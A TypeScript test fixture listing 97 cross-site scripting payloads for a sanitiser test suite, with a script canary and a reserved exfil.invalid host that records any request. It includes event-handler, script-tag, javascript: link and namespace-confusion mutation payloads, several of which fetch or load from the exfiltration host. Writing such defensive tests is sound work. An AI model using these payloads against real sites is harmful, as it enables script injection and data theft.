// Unsafe input: markup and addresses an outside field might carry. Each one, if it
// ran, would leave a trace the suite sees: the script canary `top.__ran`, a dialog,
// a navigation, or a request to the exfiltration host, which no setting names.
export const EXFIL_HOST = 'exfil.invalid';
/**
 * The .invalid top-level name is reserved and never resolves, so a request here shows up as an
 * attempt without reaching a server.
 */
const EXT = `http://${EXFIL_HOST}/x`;
const EXTS = `https://${EXFIL_HOST}/x`;
/**
 * Holds no quotes, spaces or angle brackets, so the same text fits a quoted or unquoted attribute
 * and a string inside a script. It counts up: one run leaves 1, a second 2.
 */
const JS = 'top.__ran=(top.__ran||0)+1';

/**
 * Some of these fire unaided as an element loads or fails; the click and pointer ones need an
 * action. Entries opening with a quote or closing tag first break out of the attribute or element
 * around them. Odd case, tabs and slashes stay valid to an HTML parser while defeating plain text
 * matching.
 */
const handlers = [
  `<img src=x onerror="${JS}">`,
  `<img src="" onerror=${JS}>`,
  `<svg onload="${JS}">`,
  `<svg><animate onbegin="${JS}" attributeName=x dur=1s>`,
  `<svg><set onbegin="${JS}" attributeName=x to=1>`,
  `<body onload="${JS}">`,
  `<input autofocus onfocus="${JS}">`,
  `<select autofocus onfocus="${JS}"></select>`,
  `<textarea autofocus onfocus="${JS}"></textarea>`,
  `<details open ontoggle="${JS}">`,
  `<video><source onerror="${JS}"></video>`,
  `<audio src=x onerror="${JS}"></audio>`,
  `<div onmouseover="${JS}" style="position:fixed;inset:0">x</div>`,
  `<div onpointerenter="${JS}">x</div>`,
  `<marquee onstart="${JS}">x</marquee>`,
  `<div style="animation-name:spin" onanimationstart="${JS}">x</div>`,
  `<iframe onload="${JS}"></iframe>`,
  `<object data=x onerror="${JS}"></object>`,
  `<image src=x onerror="${JS}">`,
  `<x contenteditable onfocus="${JS}" autofocus>x</x>`,
  `<b onclick="${JS}">tap</b>`,
  `"><img src=x onerror="${JS}">`,
  `'><img src=x onerror='${JS}'>`,
  `</td><img src=x onerror="${JS}">`,
  `</textarea><img src=x onerror="${JS}">`,
  `</title><img src=x onerror="${JS}">`,
  `<img src=x:x onerror=${JS}//`,
  `<IMG SRC=x ONERROR="${JS}">`,
  `<img\tsrc=x\tonerror="${JS}">`,
  `<img/src=x/onerror="${JS}">`,
];

/**
 * The split tag tests single-pass stripping: take out the inner script tags once and the pieces
 * around them join into a whole script element. The noscript entry depends on the parser: with
 * scripting on, its raw text ends inside the title and frees the image.
 */
const scripts = [
  `<script>${JS}</script>`,
  `<SCRIPT>${JS}</SCRIPT>`,
  `<script src="${EXT}.js"></script>`,
  `<script>fetch('${EXT}')</script>`,
  `<scr<script>ipt>${JS}</scr</script>ipt>`,
  `<svg><script>${JS}</script></svg>`,
  `<svg><script href="data:,${JS}"></script></svg>`,
  `<noscript><p title="</noscript><img src=x onerror=${JS}>">`,
  `<template><script>${JS}</script></template>`,
  `<!--<img src="--><img src=x onerror=${JS}//">`,
  `<style><img src=x onerror=${JS}></style>`,
  `{{constructor.constructor('${JS}')()}}`,
  `\${${JS}}`,
  `"; ${JS}; //`,
  `javascript:${JS}`,
];

/**
 * URL parsing ignores letter case in the scheme, trims leading spaces and drops newlines, so the
 * disguised forms still mean javascript. Links need a tap; the frames, embeds and objects load by
 * themselves.
 */
const links = [
  `<a href="javascript:${JS}">tap</a>`,
  `<a href="JaVaScRiPt:${JS}">tap</a>`,
  `<a href="&#106;avascript:${JS}">tap</a>`,
  `<a href=" javascript:${JS}">tap</a>`,
  `<a href="java\nscript:${JS}">tap</a>`,
  `<a href="data:text/html,<script>${JS}</script>">tap</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19yYW49MTwvc2NyaXB0Pg==">tap</a>`,
  `<a href="vbscript:msgbox(1)">tap</a>`,
  `<a href="${EXT}" target="_top">tap</a>`,
  `<a href="${EXT}" ping="${EXT}">tap</a>`,
  `<svg><a xlink:href="javascript:${JS}"><text y=20>tap</text></a></svg>`,
  `<math><a href="javascript:${JS}">tap</a></math>`,
  `<math href="javascript:${JS}">tap</math>`,
  `<area href="javascript:${JS}">`,
  `<iframe src="javascript:${JS}"></iframe>`,
  `<iframe srcdoc="<script>${JS}</script>"></iframe>`,
  `<iframe src="data:text/html,<script>${JS}</script>"></iframe>`,
  `<iframe src="${EXT}"></iframe>`,
  `<embed src="javascript:${JS}">`,
  `<embed src="${EXT}">`,
  `<object data="javascript:${JS}"></object>`,
  `<object data="${EXT}"></object>`,
];

/**
 * The nested math and svg entries rely on HTML and foreign content having different parsing rules,
 * so markup may change meaning when serialised and parsed again. Many of the rest run no script
 * and show only as a request or navigation, which the canary alone would miss.
 */
const markupTricks = [
  `<math><mtext><table><mglyph><style><img src=x onerror="${JS}"></style></mglyph></table></mtext></math>`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img src=x onerror=${JS}>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  `<svg><foreignObject><img src=x onerror="${JS}"></foreignObject></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${JS}'/></svg>#x"/></svg>`,
  `<svg><image href="${EXT}.png"/></svg>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${JS}">`,
  `<img srcset="${EXT} 1x, ${EXT} 2x">`,
  `<picture><source srcset="${EXT}"><img src=x></picture>`,
  `<img src="${EXT}.png">`,
  `<img src="${EXTS}.png">`,
  `<div style="background:url(${EXT})">x</div>`,
  `<div style="background-image:url('${EXTS}')">x</div>`,
  `<div style="behavior:url(${EXT})">x</div>`,
  `<style>@import '${EXT}';</style>`,
  `<style>body{background:url(${EXT})}</style>`,
  `<style>@font-face{font-family:x;src:url(${EXT})}</style>`,
  `<link rel=stylesheet href="${EXT}">`,
  `<link rel=prefetch href="${EXT}">`,
  `<meta http-equiv="refresh" content="0;url=${EXT}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${JS}">`,
  `<base href="${EXT}/">`,
  `<base target="_top" href="javascript:${JS}//">`,
  `<form action="${EXT}"><button>go</button></form>`,
  `<form><button formaction="javascript:${JS}">go</button></form>`,
  `<form action="javascript:${JS}"><input type=submit></form>`,
  `<input type=image src="${EXT}">`,
  `<video poster="${EXT}"></video>`,
  `<table background="${EXT}"><tr><td>x</td></tr></table>`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${JS}'/>">`,
  `<portal src="${EXT}"></portal>`,
];

export const PAYLOADS: readonly string[] = [...handlers, ...scripts, ...links, ...markupTricks];

/** The sample: spread over the list's families, always the same ones. */
export function payloadSample(count: number): string[] {
  // Families sit one after another in the list, so even steps cross them all. With 97 entries and
  // a count of 10 the step is 9.7, giving indexes 0, 9, 19, 29, 38 and so on to 87. Adding or
  // moving an entry can change the sample.
  const step = PAYLOADS.length / count;
  // A count above the list's length repeats entries, and 0 gives an empty array. For a positive
  // whole count the index stays inside the list, so the fallback only satisfies the type.
  return Array.from({ length: count }, (_, i) => PAYLOADS[Math.floor(i * step)] ?? '');
}
